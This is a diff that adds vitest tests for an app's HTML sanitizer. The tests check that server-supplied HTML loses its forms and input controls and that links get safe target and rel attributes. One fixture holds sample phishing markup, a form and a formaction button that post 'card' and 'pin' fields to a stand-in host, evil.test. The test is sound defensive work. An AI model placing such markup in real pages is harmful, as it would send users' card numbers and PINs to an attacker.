@@ -4,7 +4,7 @@ import { beforeAll, beforeEach, describe, expect, it, vi } from 'vitest';
 import { installFakePlatform, type FakePlatform } from '../../../platform';
 import { actNow, mountFrame } from '../testing/component-harness';
 import { decodeBase64Utf8 } from './base64-content';
-import { sanitizeHtmlDocument } from './html-sanitizer';
+import { sanitizeHtmlDocument, sanitizeHtmlFragment } from './html-sanitizer';
 import { KuvolaContractWebViewBottomSheet } from './kuvola-contract-web-view-bottom-sheet';
 import { WebViewBottomSheet } from './web-view-bottom-sheet';
 import { WEB_PAGE_ADDRESS, ZMWebView } from './zm-web-view';
@@ -65,6 +65,47 @@ describe('sanitizeHtmlDocument', () => {
     expect(clean).toContain('Sözleşme');
     expect(clean).toContain('p{color:red}');
     expect(clean).toContain('href="https://x.test/terms"');
+  });
+});
+
+/** Server HTML that asks for what the user types and posts it to another site. */
+const FORM_CONTROLS = [
+  '<form action="https://evil.test/collect" method="post"><input name="card"><button>Gönder</button></form>',
+  '<input name="pin" form="f"><select name="s"><option>1</option></select><textarea name="t"></textarea>',
+  '<button formaction="https://evil.test/collect">Onayla</button>',
+].join('');
+
+describe('server HTML', () => {
+  it.each([
+    ['document', sanitizeHtmlDocument],
+    ['fragment', sanitizeHtmlFragment],
+  ])('as a %s keeps no form, control or form address, but keeps the text around them', (_kind, clean) => {
+    const out = clean(`<p>Kampanya</p>${FORM_CONTROLS}`);
+    expect(out).toContain('Kampanya');
+    expect(out).not.toMatch(/<(form|input|button|select|option|textarea)\b|evil\.test|formaction/i);
+  });
+
+  it('opens every link of a fragment in a new browsing context, with no opener and no referrer', () => {
+    const box = document.createElement('div');
+    box.innerHTML = sanitizeHtmlFragment(
+      '<p><a href="https://other.test/">plain</a> <a href="/menu" target="_top">top</a> <a href="#x" target="_self">self</a> <a>no address</a></p>' +
+        '<svg><a href="https://other.test/svg"><text>svg</text></a></svg>',
+    );
+    const links = [...box.querySelectorAll('[href]')];
+    expect(links).toHaveLength(4);
+    for (const link of links) {
+      expect(link.getAttribute('target')).toBe('_blank');
+      expect(link.getAttribute('rel')).toBe('noopener noreferrer');
+    }
+    expect(box.querySelector('a:not([href])')?.hasAttribute('target')).toBe(false);
+  });
+
+  it('keeps the links of a document in the view, and gives one that opens a new browsing context no opener', () => {
+    const clean = sanitizeHtmlDocument('<a href="https://x.test/in">in</a><a href="https://x.test/self" target="_self">self</a><a href="https://x.test/out" target="_blank">out</a>');
+    const box = document.createElement('div');
+    box.innerHTML = clean;
+    const rel = [...box.querySelectorAll('a')].map((a) => [a.getAttribute('target'), a.getAttribute('rel')]);
+    expect(rel).toEqual([[null, null], ['_self', null], ['_blank', 'noopener noreferrer']]);
   });
 });
 
